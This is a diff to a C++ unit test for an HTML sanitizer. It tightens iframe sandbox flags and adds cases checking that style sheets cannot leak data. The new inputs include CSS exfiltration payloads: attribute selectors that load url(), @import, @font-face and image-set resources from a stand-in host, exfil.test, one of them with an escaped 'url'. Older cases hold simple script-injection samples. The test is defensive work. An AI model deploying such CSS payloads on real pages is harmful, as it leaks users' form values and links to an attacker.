@@ -17,7 +17,7 @@ TEST_F(SanitizerPolicyTest, KeepsMendsAndRemovesAsThePolicySays) {
         std::string html;
         std::string expected;
     };
-    const std::string sandbox = "allow-scripts allow-presentation allow-downloads";
+    const std::string sandbox = "allow-presentation allow-downloads";
     const std::vector<Case> cases = {
         {"script and handler go, text stays",
          "<p onclick=\"x()\">a<script>alert(1)</script>b</p><blink>kept</blink>",
@@ -29,12 +29,12 @@ TEST_F(SanitizerPolicyTest, KeepsMendsAndRemovesAsThePolicySays) {
         {"foreign iframe's own sandbox is replaced",
          "<iframe src=\"https://example.test/\" sandbox=\"allow-top-navigation\"></iframe>",
          "<iframe src=\"https://example.test/\" sandbox=\"" + sandbox + "\"></iframe>"},
-        {"a same-origin frame's own sandbox never opens, sends, moves the page or keeps the origin beside "
-         "scripts",
+        {"a same-origin frame's own sandbox never opens, sends, raises dialogs, moves the page or keeps the "
+         "origin beside scripts",
          "<iframe src=\"/x\" sandbox=\"allow-scripts allow-same-origin allow-popups allow-forms "
          "allow-top-navigation allow-modals\"></iframe><iframe src=\"/y\" "
          "sandbox=\"allow-same-origin\"></iframe>",
-         "<iframe src=\"/x\" sandbox=\"allow-scripts allow-modals\"></iframe><iframe src=\"/y\" "
+         "<iframe src=\"/x\" sandbox=\"allow-scripts\"></iframe><iframe src=\"/y\" "
          "sandbox=\"allow-same-origin\"></iframe>"},
         {"iframe values outside their lists go",
          "<iframe sandbox=\"\" frameborder=\"2\" scrolling=\"AUTO\" allow=\"camera\"></iframe>",
@@ -67,7 +67,20 @@ TEST_F(SanitizerPolicyTest, KeepsMendsAndRemovesAsThePolicySays) {
          "<link rel=\"prefetch\"><link rel=\"preload\"><link rel=\"stylesheet\" "
          "href=\"https://x.test/s.css\">"},
         {"a leading style stays", "<style>p{color:red}</style><p>x</p>",
-         "<style>p{color:red}</style><p>x</p>"},
+         "<style>p { color: red; }</style><p>x</p>"},
+        {"a style sheet's selectors report nothing to another host",
+         "<style>input[value^=\"a\"]{background:url(http://exfil.test/a)} "
+         "a[href^=\"mailto:j\"]{color:red;background-image:\\75 rl(http://exfil.test/j)} "
+         "p{background-image:url(\"data:image/png;base64,AA\")}</style>",
+         "<style>input[value^=\"a\"] { background-position: initial; background-size: initial; "
+         "background-repeat: initial; background-attachment: initial; background-origin: initial; "
+         "background-clip: initial; background-color: initial; }\na[href^=\"mailto:j\"] { color: red; }\n"
+         "p { background-image: url(\"data:image/png;base64,AA\"); }</style>"},
+        {"nor do its imports, fonts, image sets or grouped rules",
+         "<style>@import url(http://exfil.test/s.css); @import 'http://exfil.test/t.css';"
+         "@font-face{font-family:x;src:url(http://exfil.test/f)} "
+         "@media screen{b[title]{list-style-image:image-set(\"http://exfil.test/i\" 1x)}}</style>",
+         "<style>@font-face { font-family: x; }\n@media screen {b[title] { }}</style>"},
         {"quotes, backslashes and line separators arrive intact",
          "<p title=\"q\">\"a\" \\ b\u2028c\u2029d</p>", "<p title=\"q\">\"a\" \\ b\u2028c\u2029d</p>"},
         {"empty HTML", "", ""},
